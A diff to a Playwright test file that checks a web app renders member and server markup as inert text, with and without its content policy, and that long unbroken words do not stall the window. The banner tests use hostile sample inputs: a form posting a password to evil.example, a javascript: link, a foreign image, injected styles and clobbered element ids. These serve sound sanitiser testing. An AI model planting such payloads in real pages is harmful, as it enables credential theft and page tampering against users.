@@ -1,13 +1,19 @@
 // Markup in every text that members or the server write: each field of the
 // stand-in's tables is filled with markup, each screen that shows it is
 // opened, and the markup must show as its own text, with no element made
-// and no script run.
+// and no script run. The policy is bypassed (an interpreted handler would
+// then run and set the flag), but for one run of the whole table with it on.
 
 import type { Page, Locator } from '@playwright/test';
 import { test, expect, openApp, keyFor, dialog } from './fixtures';
 import type { StandIn } from '../../devserver/server';
 import type { Db } from '../../devserver/db';
-import { bold, closeDialogs, consoleErrors, demoAsk, demoConvo, expectNothingInterpreted, front, goBack, markup, navigate, tapTab } from './robustness';
+import {
+  bold, closeDialogs, consoleErrors, demoAsk, demoConvo, expectNothingInterpreted, front, goBack, markup, navigate, recordMadeElements, tapTab,
+} from './robustness';
+
+test.use({ bypassCSP: true });
+test.beforeEach(({ page }) => recordMadeElements(page));
 
 /** The text a field holds in these tests: the markup, then the field's name. */
 const text = (field: string) => `${bold}${markup} ${field}`;
@@ -119,7 +125,7 @@ const screens: Screen[] = [
   },
 ];
 
-test('every shown text field holds markup as text on every screen that shows it', async ({ page, standIn, pageErrors }) => {
+async function everyField(page: Page, standIn: StandIn, pageErrors: Error[]): Promise<void> {
   test.setTimeout(60_000);
   const errors = consoleErrors(page);
   const key = keyFor(standIn, '@demo');
@@ -135,6 +141,15 @@ test('every shown text field holds markup as text on every screen that shows it'
   }
   expect(errors.take()).toEqual([]);
   expect(pageErrors).toEqual([]);
+}
+
+test('every shown text field holds markup as text on every screen that shows it', ({ page, standIn, pageErrors }) =>
+  everyField(page, standIn, pageErrors));
+
+test.describe('with the policy on', () => {
+  test.use({ bypassCSP: false });
+  test('every shown text field holds markup as text on every screen that shows it', ({ page, standIn, pageErrors }) =>
+    everyField(page, standIn, pageErrors));
 });
 
 test('the registration lists show country and area names as text', async ({ page, standIn, pageErrors }) => {
@@ -207,3 +222,196 @@ test('the message of a refused login stays text, in the alert and its title', as
   await expectNothingInterpreted(page);
   expect(pageErrors).toEqual([]);
 });
+
+const banner = (page: Page) => front(page).locator('.discovery-message');
+const deviceCalls = (page: Page, what: string) =>
+  page.evaluate((w) => (window.quedlyDevice?.calls ?? []).filter((c) => c.what === w).map((c) => c.detail), what);
+
+/** The banner's markup from the server, each with what a member could do with it and what must (not) follow. */
+const bannerCases: ReadonlyArray<{ name: string; body: string; check(page: Page, standIn: StandIn): Promise<void> }> = [
+  {
+    name: 'a style sheet after text',
+    body: 'x<style>.main-toolbar { display: none !important } .page-content { background: red !important }</style> news',
+    check: async (page) => {
+      await expect(page.locator('.main-toolbar')).toBeVisible();
+      expect(await front(page).locator('.page-content').first().evaluate((el) => getComputedStyle(el).backgroundColor)).not.toBe('rgb(255, 0, 0)');
+    },
+  },
+  {
+    name: 'a form posting a password elsewhere',
+    body: '<form action="https://evil.example/steal" method="post">Password <input type="password" name="pw"><button>Send</button></form>',
+    check: async (page, standIn) => {
+      await banner(page).getByText('Send').click();
+      await page.waitForTimeout(200);
+      expect(page.url()).toBe(`${standIn.url}/`);
+      await expect(front(page)).toHaveAttribute('data-name', 'discover');
+    },
+  },
+  {
+    name: "names of the window's own popups and fields",
+    body: '<div id="comments-popup">a</div><span id="global-search">b</span><p id="my-login-screen" name="x">c</p>',
+    check: async (page) => {
+      await front(page).locator('.main-comment').first().click();
+      await expect(page.locator('.popup.modal-in')).toHaveId('comments-popup');
+      await page.locator('#comments-popup .popup-close').click();
+    },
+  },
+  {
+    name: 'a link with the framework\'s popup class',
+    body: '<a class="popup-open" data-popup="#cropper-popup" href="#">Upload</a> <a class="panel-open" href="/settings/">Menu</a>',
+    check: async (page) => {
+      await banner(page).getByText('Upload').click();
+      await banner(page).getByText('Menu').click();
+      await page.waitForTimeout(300);
+      await expect(page.locator('.popup.modal-in, .panel-in')).toHaveCount(0);
+      await expect(front(page)).toHaveAttribute('data-name', 'discover');
+    },
+  },
+  {
+    name: 'links: https opens the system browser, others open nothing',
+    body: '<a href="https://news.example/today">News</a> <a href="/settings/">Here</a> <a href="http://plain.example/">Plain</a> <a href="javascript:window.__pwned=1">Run</a>',
+    check: async (page) => {
+      for (const name of ['News', 'Here', 'Plain', 'Run']) await banner(page).getByText(name).click();
+      await page.waitForTimeout(300);
+      expect(await deviceCalls(page, 'openBrowser')).toEqual(['https://news.example/today']);
+      await expect(front(page)).toHaveAttribute('data-name', 'discover');
+      await expect(banner(page).locator('a[href]')).toHaveCount(1);
+    },
+  },
+  {
+    name: "pictures: the server's are kept, others dropped",
+    body: 'Pictures <img src="/Quedly/userImages/pic_1.png?pic_id=1" alt="ours"><img src="https://evil.example/p.png" alt="theirs"><img src="data:image/png;base64,AAAA" alt="inline">',
+    check: async (page) => {
+      await expect(banner(page).locator('img')).toHaveCount(1);
+      await expect(banner(page).locator('img')).toHaveAttribute('alt', 'ours');
+    },
+  },
+  {
+    name: 'formatting is kept',
+    body: '<p><b>B</b> <i>I</i> <u>U</u> <em>E</em> <strong>S</strong></p><ul><li>one</li></ul><ol><li>two</li></ol>line<br>break',
+    check: async (page) => {
+      for (const tag of ['p', 'b', 'i', 'u', 'em', 'strong', 'ul', 'ol', 'li', 'br']) await expect(banner(page).locator(tag).first()).toBeAttached();
+      await expect(banner(page)).toContainText('line');
+    },
+  },
+];
+
+for (const policy of ['bypassed', 'on'] as const) {
+  test.describe(`the banner, policy ${policy}`, () => {
+    test.use({ bypassCSP: policy === 'bypassed' });
+    for (const row of bannerCases) {
+      test(`keeps formatting only: ${row.name}`, async ({ page, standIn, pageErrors }) => {
+        const asked: string[] = [];
+        page.on('request', (req) => {
+          if (!req.url().startsWith(standIn.url)) asked.push(req.url());
+        });
+        standIn.db.banner = row.body;
+        await openApp(page, standIn, { as: '@demo' });
+        await expect(banner(page)).toBeVisible();
+        await expect(banner(page)).not.toBeEmpty();
+        // Nothing but formatting: no styles, forms, controls or frames, and no names.
+        expect(await banner(page).evaluate((el) => Array.from(el.querySelectorAll('*')).flatMap((e) => [
+          ...(/^(STYLE|FORM|INPUT|BUTTON|TEXTAREA|SELECT|IFRAME|SCRIPT|LINK|META)$/.test(e.tagName) ? [e.tagName] : []),
+          ...Array.from(e.attributes).map((a) => a.name).filter((n) => !['href', 'src', 'alt', 'title'].includes(n)),
+        ]))).toEqual([]);
+        await row.check(page, standIn);
+        expect(asked).toEqual([]);
+        await expectNothingInterpreted(page);
+        expect(pageErrors).toEqual([]);
+      });
+    }
+  });
+}
+
+/** Watches the window's event loop: the largest gap between ticks of a 10 ms timer, and the longest task reported. */
+async function watchStalls(page: Page): Promise<() => Promise<{ gap: number; task: number }>> {
+  await page.evaluate(() => {
+    const w = window as unknown as { __stall: { gap: number; task: number } };
+    w.__stall = { gap: 0, task: 0 };
+    let last = performance.now();
+    window.setInterval(() => {
+      const now = performance.now();
+      w.__stall.gap = Math.max(w.__stall.gap, now - last);
+      last = now;
+    }, 10);
+    new PerformanceObserver((list) => {
+      for (const e of list.getEntries()) w.__stall.task = Math.max(w.__stall.task, e.duration);
+    }).observe({ type: 'longtask' });
+  });
+  return async () => {
+    await page.waitForTimeout(300);
+    return page.evaluate(() => (window as unknown as { __stall: { gap: number; task: number } }).__stall);
+  };
+}
+
+/** One unbroken word of a letter pair that the display font kerns. */
+const word = (length: number) => 'AV'.repeat(Math.ceil(length / 2)).slice(0, length);
+
+/**
+ * Long member texts, each shown on its screen. Laid out with kerning, such a
+ * word took seconds (its cost grows with the square of its length); the
+ * bounds hold the stall of the whole showing, screen build included, to a
+ * fraction of a second on a loaded machine.
+ */
+const longWords: ReadonlyArray<{ field: string; length: number; limit: number; fill(db: Db, text: string): void; show(page: Page, standIn: StandIn): Promise<Locator> }> = [
+  {
+    field: 'comment',
+    length: 30_000,
+    limit: 300,
+    fill: (db, t) => { db.comments[0].text = t; },
+    show: async (page, standIn) => {
+      const picId = standIn.db.comments[0].picId;
+      await hook(page, 'openCommentsPopup', String(picId), '');
+      return page.locator('#comments-popup .comment-text');
+    },
+  },
+  {
+    field: 'status',
+    length: 30_000,
+    limit: 500,
+    fill: (db, t) => { db.members.find((m) => m.id === 2)!.status = t; },
+    // The own profile loads again on every tap of its tab.
+    show: async (page) => {
+      await tapTab(page, 'profile');
+      return front(page, 'profile').locator('.status-text');
+    },
+  },
+  ...[100_000, 1_000_000].map((length) => ({
+    field: 'chat line',
+    length,
+    // A megabyte of text takes a few hundred milliseconds to lay out in any
+    // font, spaces or not.
+    limit: length > 100_000 ? 1500 : 500,
+    fill: (db: Db, t: string) => {
+      const lines = db.convos.find((c) => (c.fromId === 2 || c.toId === 2) && c.state === 'accepted' && c.blockedBy === 0)!.lines;
+      lines[lines.length - 1].text = t;
+    },
+    show: async (page: Page, standIn: StandIn) => {
+      await navigate(page, `/chats/${demoConvo(standIn).id}/`, 'chats');
+      return front(page).locator('.chat-text');
+    },
+  })),
+];
+
+for (const row of longWords) {
+  test(`a ${row.length}-character word in a ${row.field} shows whole without stalling the window`, async ({ page, standIn, pageErrors }) => {
+    const long = word(row.length);
+    row.fill(standIn.db, long);
+    await openApp(page, standIn, { as: '@demo' });
+    await expect(front(page).locator('.discover-cards').first()).toBeVisible();
+    await page.waitForTimeout(300);
+    const stalls = await watchStalls(page);
+    const shown = (await row.show(page, standIn)).filter({ hasText: long.slice(0, 50) });
+    await expect(shown).toHaveCount(1, { timeout: 20_000 });
+    const { gap, task } = await stalls();
+    console.log(`stall, ${row.field} of ${row.length}: largest gap ${gap.toFixed(0)} ms, longest task ${task.toFixed(0)} ms`);
+    expect(gap, 'largest gap between timer ticks').toBeLessThan(row.limit);
+    expect(task, 'longest task').toBeLessThan(row.limit);
+    // Whole, on as many lines as it needs, and selectable.
+    expect(await shown.evaluate((el) => el.textContent?.length)).toBe(row.length);
+    expect(await shown.evaluate((el) => getComputedStyle(el).userSelect)).not.toBe('none');
+    const box = await shown.boundingBox();
+    expect(box!.width).toBeLessThanOrEqual(390);
+    expect(pageErrors).toEqual([]);
+  });
+}
